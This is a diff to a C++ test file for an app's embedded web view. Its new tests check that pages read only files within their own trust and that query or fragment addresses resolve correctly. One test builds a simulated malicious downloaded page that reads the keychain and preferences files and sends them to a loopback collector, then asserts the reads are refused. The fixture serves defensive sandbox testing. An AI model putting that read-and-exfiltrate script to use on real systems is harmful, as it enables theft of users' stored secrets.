@@ -5,7 +5,10 @@
 // recorded; script objects and the message bridge work from the page; the
 // user agent, the history and data loads hold; pages read the app's files only.
 
+#include <algorithm>
+#include <filesystem>
 #include <functional>
+#include <map>
 #include <memory>
 #include <string>
 #include <vector>
@@ -14,8 +17,10 @@
 
 #include "VirtualDisplay.h"
 #include "platform/core/Recorder.h"
+#include "platform/core/Sandbox.h"
 #include "platform/core/Settings.h"
 #include "platform/net/Url.h"
+#include "platform/services/Keychain.h"
 #include "platform/ui/LiveWebEngine.h"
 #include "platform/ui/ScreenPicture.h"
 #include "platform/ui/WebView.h"
@@ -28,6 +33,7 @@
 namespace tovimar::test {
 namespace {
 
+namespace fs = std::filesystem;
 using namespace platform::ui;
 using Log = std::vector<std::string>;
 
@@ -289,21 +295,101 @@ TEST_F(LiveWeb, DataLoadsShowTheirTextAtTheirBaseAddress) {
     EXPECT_EQ(web->content(), "");
 }
 
-TEST_F(LiveWeb, PagesReadTheAppsFilesOnly) {
+// A page reads the files of its own trust only: a page of the bundle's pages
+// folder that folder; a page the user keeps in Documents its own folder and
+// below, a chapter of an unpacked book its book; none reads the stores, the
+// preferences, the keychain or the temporary files, nor a file outside the
+// app's folders. A downloaded page that reads the keychain and the defaults
+// and sends them out is what showed the fault.
+TEST_F(LiveWeb, APageReadsTheFilesOfItsOwnTrustOnly) {
+    const auto& sandbox = scratch.env().sandbox();
     TempDir outside("tovimar-outside");
-    writeFile(outside.path() / "secret.txt", "secret");
-    writeFile(scratch.bundle() / "www/data.txt", "bundle data");
-    show(writePage("www/index.html", "<p>reader</p>"));
-    auto read = [&](const std::string& url) {
-        return web
-            ->runPageScript("(function () { var x = new XMLHttpRequest(); try { x.open('GET', '" + url +
-                            "', false); x.send(); } catch (e) {} return x.responseText ? 'read ' + x.responseText : "
-                            "'refused'; })()")
-            .value;
+    auto put = [](const fs::path& path, const std::string& text) {
+        writeFile(path, text);
+        return platform::Url::fileUrl(path.string()).absoluteString();
     };
-    EXPECT_EQ(read(bundleUrl("www/data.txt")), "read bundle data");
-    EXPECT_EQ(read(platform::Url::fileUrl((outside.path() / "secret.txt").string()).absoluteString()), "refused");
-    EXPECT_EQ(read(bundleUrl("www/../../") + outside.path().filename().string() + "/secret.txt"), "refused");
+    // A file in each place a page might reach for.
+    std::map<std::string, std::string> files;  // address -> text
+    auto file = [&](const fs::path& path, const std::string& text) {
+        std::string address = put(path, text);
+        files[address] = text;
+        return address;
+    };
+    const fs::path downloads = sandbox.documents() / "Downloads";
+    const std::string pages = file(scratch.bundle() / "www/data.txt", "pages");
+    file(scratch.bundle() / "notes.txt", "bundle root");
+    const std::string keychain = file(platform::Keychain::shared().file(), "keychain secret");
+    const std::string defaults = file(sandbox.preferences() / "defaults.json", "defaults secret");
+    file(sandbox.caches() / "cached.txt", "cache");
+    file(sandbox.tmp() / "picked.txt", "picked");
+    const std::string own = file(downloads / "page/own.txt", "own");
+    const std::string below = file(downloads / "page/below/deeper.txt", "below");
+    file(downloads / "beside.txt", "beside");
+    const std::string picture = file(downloads / "book/OEBPS/Images/picture.txt", "picture");
+    file(outside.path() / "secret.txt", "elsewhere");
+    // Addresses that climb out of a page's folder.
+    files[bundleUrl("www/../notes.txt")] = "bundle root";
+    files[bundleUrl("www/../../") + outside.path().filename().string() + "/secret.txt"] = "elsewhere";
+    writeFile(downloads / "book/META-INF/container.xml", "<container/>");
+
+    LoopbackServer collector;
+    const std::string readScript =
+        "function read(url) { var x = new XMLHttpRequest(); try { x.open('GET', url, false); x.send(); } "
+        "catch (e) {} return x.responseText ? 'read ' + x.responseText : 'refused'; }";
+    const std::string sendOut = "new Image().src = '" + collector.url("/collect") +
+                                "?keychain=' + encodeURIComponent(read('" + keychain +
+                                "')) + '&defaults=' + encodeURIComponent(read('" + defaults + "'));";
+    const std::string downloaded = put(downloads / "page/offer.html", "<script>" + readScript + sendOut + "</script>");
+    const std::string chapter = put(downloads / "book/OEBPS/Text/one.xhtml",
+                                    "<html xmlns='http://www.w3.org/1999/xhtml'><body><p>chapter</p></body></html>");
+
+    struct Case {
+        std::string page;
+        std::vector<std::string> readable;
+    };
+    for (const Case& c : {Case{writePage("www/index.html", "<p>app</p>"), {pages}}, Case{downloaded, {own, below}},
+                          Case{chapter, {picture}}}) {
+        SCOPED_TRACE(c.page);
+        show(c.page);
+        web->runPageScript(readScript);
+        for (const auto& [address, text] : files) {
+            bool readable = std::find(c.readable.begin(), c.readable.end(), address) != c.readable.end();
+            EXPECT_EQ(web->runPageScript("read('" + address + "')").value, readable ? "read " + text : "refused")
+                << address;
+        }
+    }
+    // The downloaded page sent what it read: nothing.
+    ASSERT_TRUE(collector.waitForRequests(1));
+    EXPECT_EQ(collector.requestsTo("/collect").at(0).query, "keychain=refused&defaults=refused");
+
+    // Nor does the view show the keychain when a page goes there.
+    web->runPageScript("location.href = '" + keychain + "'");
+    settle();
+    ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
+    EXPECT_NE(web->currentUrl(), keychain);
+    EXPECT_EQ(web->runPageScript("document.documentElement.textContent.indexOf('secret')").value, "-1");
+}
+
+// An address with a query or a fragment names its file: a link to a part of
+// another page of the app loads that page.
+TEST_F(LiveWeb, AQueryOrAFragmentLeavesTheFileTheAddressNames) {
+    writeFile(scratch.bundle() / "www/data.txt", "pages");
+    std::string first = writePage("www/index.html",
+                                  "<a id='part' href='index2.html#part'>part</a>"
+                                  "<a id='query' href='index2.html?from=index'>query</a>");
+    std::string second = writePage("www/index2.html", "<p id='part'>second</p>");
+    for (const char* link : {"part", "query"}) {
+        SCOPED_TRACE(link);
+        show(first);
+        EXPECT_TRUE(web->clickElement(std::string("#") + link));
+        ASSERT_TRUE(waitFor([&] { return web->currentUrl().rfind(second, 0) == 0 && !web->isLoading(); }));
+        settle();
+        EXPECT_EQ(web->runPageScript("document.getElementById('part').textContent").value, "second");
+    }
+    EXPECT_EQ(web->runPageScript("var x = new XMLHttpRequest(); x.open('GET', 'data.txt?v=2#top', false); x.send(); "
+                                 "x.responseText")
+                  .value,
+              "pages");
 }
 
 TEST_F(LiveWeb, APictureOfTheScreenShowsThePageAsTheEngineDrawsIt) {
